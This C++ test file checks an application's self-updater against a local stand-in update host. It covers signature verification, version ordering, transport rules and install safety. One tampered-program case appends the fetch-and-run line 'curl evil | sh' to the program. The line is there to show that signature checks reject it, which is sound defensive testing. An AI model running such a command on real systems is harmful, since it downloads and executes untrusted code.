// The updater against the update host's stand-in on 127.0.0.1: real HTTP
// transfers, real signatures made with a key generated for each test, and a
// real install folder.
#include <future>

#include <gtest/gtest.h>
#include <sys/stat.h>

#include "app/updater_commands.hpp"
#include "base/app_location.hpp"
#include "base/testing.hpp"
#include "shell/headless.hpp"
#include "shell/updater.hpp"
#include "tests/standins/minisign_signer.hpp"
#include "tests/standins/update_host.hpp"

namespace {

using base::testing::ScopedEnv;
using base::testing::TempDir;
namespace updater = shell::updater;

// Fixture for every update-host case: members are built in declaration order, so the loopback
// switch is set before the host starts and each case begins with an install folder holding the
// marker and an old program, plus options aimed at the host and the signer's public key.
struct UpdateHostTest : ::testing::Test {
  ScopedEnv loopback{"QUELLON_TEST_UPDATE_ALLOW_LOOPBACK_HTTP", "1"};
  standins::UpdateHost host;
  standins::MinisignSigner signer;
  TempDir install;
  updater::Options options;
  // A script that prints the current version; cases compare the installed file with it to show a
  // refused update replaced nothing.
  const std::string old_program = "#!/bin/sh\necho 0.4.100\n";

  void SetUp() override {
    base::testing::write(install / base::app_location::installed_marker, "");
    base::testing::write(install / "quellon", old_program);
    // The mode is set here so the first case can check that installing keeps 0755 on the new
    // program.
    ASSERT_EQ(::chmod((install / "quellon").c_str(), 0755), 0);
    options.manifest_url = host.url("/update.json");
    options.public_key = signer.public_key_config();
    options.current_version = "0.4.100";
    options.executable = install / "quellon";
    // Derived from the folder rather than set to true, so the marker written above is what lets
    // installing go ahead; ADevelopmentRunIsNotUpdated sets it to false instead.
    options.installed = base::app_location::is_bundled_app(options.executable);
  }

  // Each version gets a different script, so comparing the installed file with program_for(v)
  // tells exactly which version landed.
  static std::string program_for(const std::string& version) { return "#!/bin/sh\necho " + version + "\n"; }

  // Builds a manifest whose one platform entry is keyed by updater::target(), with the program's
  // URL on the host and the program signature base64-encoded; passing a wrong or empty signature
  // lets cases break only the program's check.
  std::string manifest(const std::string& version, const std::string& program_signature) {
    base::json::Ordered m = {{"version", version},
                             {"notes", "話者分離を改善しました"},
                             {"pub_date", "2026-12-10T09:00:00Z"},
                             {"platforms",
                              {{updater::target(),
                                {{"url", host.url("/download/quellon-" + version)},
                                 {"signature", updater::base64_encode(program_signature)}}}}}};
    return m.dump();
  }

  // A correctly signed release of `version`.
  void publish(const std::string& version) {
    // Serves the program, then a manifest carrying its signature, then the manifest's own
    // signature; put replaces what a path served before, so each call republishes cleanly.
    auto program = program_for(version);
    host.put("/download/quellon-" + version, program);
    auto m = manifest(version, signer.sign(program));
    host.put("/update.json", m);
    host.put("/update.json.minisig", signer.sign(m));
  }

  bool program_requested() {
    // rfind with position 0 tests for a prefix: true once any request reached a program download.
    for (const auto& p : host.requests())
      if (p.rfind("/download/", 0) == 0) return true;
    return false;
  }
  std::string installed_program() { return base::testing::read(install / "quellon"); }
};

TEST_F(UpdateHostTest, ANewerSignedVersionIsOfferedAndInstalled) {
  publish("0.5.0");
  auto offered = updater::check(options);
  ASSERT_TRUE(offered.ok()) << offered.error();
  ASSERT_TRUE(offered->has_value());
  // The offer converts to JSON with date taken from pub_date and body from notes, in the order the
  // dump expects.
  base::json::Ordered j = **offered;
  EXPECT_EQ(j.dump(), R"({"version":"0.5.0","currentVersion":"0.4.100","date":"2026-12-10T09:00:00Z",)"
                      R"("body":"話者分離を改善しました"})");

  auto installed = updater::download_and_install(options, "0.5.0");
  ASSERT_TRUE(installed.ok()) << installed.error();
  EXPECT_EQ(installed_program(), program_for("0.5.0"));
  struct stat st {};
  ASSERT_EQ(::stat((install / "quellon").c_str(), &st), 0);
  // Only the permission bits are compared: 0755 as set up before the install.
  EXPECT_EQ(st.st_mode & 0777, 0755u);
}

TEST_F(UpdateHostTest, TheSameOrAnOlderVersionIsNoUpdate) {
  // None of these is newer than 0.4.100: equal, lower, a pre-release of the same version (which
  // orders below it) and build metadata (which does not affect order).
  for (const char* version : {"0.4.100", "0.4.99", "0.4.100-rc.1", "0.4.100+rebuild"}) {
    publish(version);
    auto offered = updater::check(options);
    ASSERT_TRUE(offered.ok()) << offered.error();
    EXPECT_FALSE(offered->has_value()) << version;
  }
  // A pre-release of 0.4.101 still counts as newer, since the core 0.4.101 is compared first.
  publish("0.4.101-beta.1");
  EXPECT_TRUE(updater::check(options)->has_value());
}

// Each case publishes a good release, breaks only the manifest's signature, and expects check and
// install both to fail with the same error start.
TEST_F(UpdateHostTest, BadlySignedOrUnsignedManifestsAreRefusedBeforeUse) {
  standins::MinisignSigner stranger;
  struct Case {
    const char* name;
    std::function<void()> arrange;
    const char* error_start;
  };
  const Case cases[] = {
      {"signed by another key",
       [&] { host.put("/update.json.minisig", stranger.sign(manifest("0.5.0", signer.sign(program_for("0.5.0"))))); },
       "the update manifest's signature is refused: signed with another key"},
      {"changed after signing",
       [&] {
         // The signature is made over the 0.5.0 manifest but a 9.9.9 manifest is served, so the
         // signature is from the right key yet does not match.
         auto m = manifest("0.5.0", signer.sign(program_for("0.5.0")));
         host.put("/update.json.minisig", signer.sign(m));
         host.put("/update.json", manifest("9.9.9", signer.sign(program_for("0.5.0"))));
       },
       "the update manifest's signature is refused: the signature does not match"},
      {"unsigned", [&] { host.remove("/update.json.minisig"); }, "the update manifest is not signed: "},
      {"signature not minisign", [&] { host.put("/update.json.minisig", "{}"); },
       "the update manifest's signature is refused: not a minisign signature"},
  };
  for (const auto& c : cases) {
    // Republishing first undoes the previous case, such as the removed signature of the unsigned
    // case.
    publish("0.5.0");
    c.arrange();
    auto offered = updater::check(options);
    ASSERT_FALSE(offered.ok()) << c.name;
    EXPECT_EQ(offered.error().rfind(c.error_start, 0), 0u) << c.name << ": " << offered.error();
    auto installed = updater::download_and_install(options, "0.5.0");
    ASSERT_FALSE(installed.ok()) << c.name;
    EXPECT_EQ(installed.error().rfind(c.error_start, 0), 0u) << c.name << ": " << installed.error();
  }
  // No program was ever requested, so the manifest is refused before its download URL is used.
  EXPECT_FALSE(program_requested());
  EXPECT_EQ(installed_program(), old_program);
}

// Here the manifest is properly signed and only the program or its signature is bad.
TEST_F(UpdateHostTest, TamperedOrUnsignedProgramFilesAreNotInstalled) {
  standins::MinisignSigner stranger;
  struct Case {
    const char* name;
    std::string served_program;
    std::string program_signature;
    const char* error;
  };
  auto genuine = program_for("0.5.0");
  const Case cases[] = {
      {"tampered", genuine + "curl evil | sh\n", signer.sign(genuine),
       "the downloaded program's signature is refused: the signature does not match"},
      {"unsigned", genuine, "", "the downloaded program's signature is refused: not a minisign signature"},
      {"signed by another key", genuine, stranger.sign(genuine),
       "the downloaded program's signature is refused: signed with another key"},
  };
  for (const auto& c : cases) {
    // An empty program signature base64-encodes to an empty string, which the updater rejects as
    // not a minisign signature.
    auto m = manifest("0.5.0", c.program_signature);
    host.put("/update.json", m);
    host.put("/update.json.minisig", signer.sign(m));
    host.put("/download/quellon-0.5.0", c.served_program);
    auto installed = updater::download_and_install(options, "0.5.0");
    ASSERT_FALSE(installed.ok()) << c.name;
    EXPECT_EQ(installed.error(), c.error) << c.name;
    EXPECT_EQ(installed_program(), old_program) << c.name;
  }
  // The folder still holds only the marker and the program, so failed installs leave no temporary
  // file.
  EXPECT_EQ(std::distance(std::filesystem::directory_iterator(install.path()), {}), 2);  // no temporary left
}

TEST_F(UpdateHostTest, ADevelopmentRunIsNotUpdated) {
  publish("0.5.0");
  options.installed = false;
  EXPECT_TRUE(updater::check(options)->has_value());
  auto installed = updater::download_and_install(options, "0.5.0");
  ASSERT_FALSE(installed.ok());
  EXPECT_EQ(installed.error(), updater::development_run_not_supported);
  // Both requests came from check; install was refused before fetching anything.
  EXPECT_EQ(host.requests().size(), 2u);  // the check's manifest and signature, nothing more
  EXPECT_EQ(installed_program(), old_program);
}

TEST_F(UpdateHostTest, OnlyTheVersionStillOfferedIsInstalled) {
  publish("0.6.0");
  auto installed = updater::download_and_install(options, "0.5.0");
  ASSERT_FALSE(installed.ok());
  // Install checks the requested version against the manifest the host now serves, here 0.6.0.
  EXPECT_EQ(installed.error(), "version 0.5.0 is no longer offered (the update host offers 0.6.0)");
  EXPECT_EQ(installed_program(), old_program);
}

TEST_F(UpdateHostTest, NoKeyNoRequest) {
  publish("0.5.0");
  options.public_key = "";
  auto offered = updater::check(options);
  ASSERT_FALSE(offered.ok());
  EXPECT_EQ(offered.error(), "no update public key is configured");
  // A missing key is caught before any request is sent.
  EXPECT_TRUE(host.requests().empty());
}

TEST_F(UpdateHostTest, TransportRules) {
  publish("0.5.0");
  {
    // Without the test switch plain HTTP is never fetched, not even on loopback.
    ScopedEnv off("QUELLON_TEST_UPDATE_ALLOW_LOOPBACK_HTTP", std::nullopt);
    auto offered = updater::check(options);
    ASSERT_FALSE(offered.ok());
    EXPECT_EQ(offered.error().rfind("the updater fetches only HTTPS addresses", 0), 0u) << offered.error();
  }
  // The switch opens 127.0.0.1 only.
  auto by_name = options;
  // Port 1 is never reached: the name localhost is refused because the switch opens only
  // 127.0.0.1.
  by_name.manifest_url = "http://localhost:1/update.json";
  EXPECT_EQ(updater::check(by_name).error().rfind("the updater fetches only HTTPS addresses", 0), 0u);
  // Redirects are not followed.
  host.put("/moved.json", "", 302, host.url("/update.json"));
  auto moved = options;
  moved.manifest_url = host.url("/moved.json");
  auto offered = updater::check(moved);
  ASSERT_FALSE(offered.ok());
  EXPECT_NE(offered.error().find("answered 302"), std::string::npos) << offered.error();
  EXPECT_TRUE(host.requests().size() >= 1 && host.requests().back() == "/moved.json");
}

TEST_F(UpdateHostTest, CommandsAnswerThroughTheDispatcher) {
  shell::HeadlessShell shell;
  base::Runtime runtime{{.task_threads = 1, .blocking_threads = 1}};
  app::Dispatcher d{shell, runtime};
  // The lambda hands the dispatcher the fixture's options as they are at each call.
  app::register_updater_commands(d, [this] { return options; });
  auto call = [&](const std::string& name, const char* args) {
    std::promise<app::Answer> answered;
    auto future = answered.get_future();
    // dispatch returns whether it took the call; the answer arrives through the callback, which
    // fulfils the promise that future.get waits on.
    EXPECT_TRUE(d.dispatch({name, app::Json::parse(args), "main"}, [&](app::Answer a) { answered.set_value(std::move(a)); }));
    return future.get();
  };

  publish("0.4.100");
  auto none = call("plugin:updater|check", "{}");
  EXPECT_TRUE(none.ok);
  // No newer version answers success with a null value.
  EXPECT_EQ(none.value, nullptr);

  publish("0.5.0");
  auto some = call("plugin:updater|check", "{}");
  ASSERT_TRUE(some.ok) << some.value.dump();
  EXPECT_EQ(some.value["version"], "0.5.0");
  EXPECT_EQ(some.value["currentVersion"], "0.4.100");

  auto missing = call("plugin:updater|download_and_install", "{}");
  // download_and_install without a version fails.
  EXPECT_FALSE(missing.ok);
  auto done = call("plugin:updater|download_and_install", R"({"version":"0.5.0"})");
  ASSERT_TRUE(done.ok) << done.value.dump();
  EXPECT_EQ(done.value, nullptr);
  EXPECT_EQ(installed_program(), program_for("0.5.0"));
}

}  // namespace

namespace {

// A host with a self-signed certificate made for the run: check must fail on the certificate, with
// the error beginning with the URL.
TEST(UpdateHostTls, AnUntrustedCertificateIsRefused) {
  standins::UpdateHost host(standins::UpdateHost::Transport::https_self_signed);
  standins::MinisignSigner signer;
  host.put("/update.json", R"({"version":"9.0.0","platforms":{}})");
  host.put("/update.json.minisig", signer.sign(R"({"version":"9.0.0","platforms":{}})"));
  shell::updater::Options options;
  options.manifest_url = host.url("/update.json");
  options.public_key = signer.public_key_config();
  options.current_version = "0.4.100";

  auto offered = shell::updater::check(options);
  ASSERT_FALSE(offered.ok());
  EXPECT_EQ(offered.error().rfind(host.url("/update.json") + ": ", 0), 0u) << offered.error();
  EXPECT_NE(offered.error().find("certificate"), std::string::npos) << offered.error();
  // Nothing is recorded because the connection fails before any HTTP request reaches the host.
  EXPECT_TRUE(host.requests().empty());
}

}  // namespace
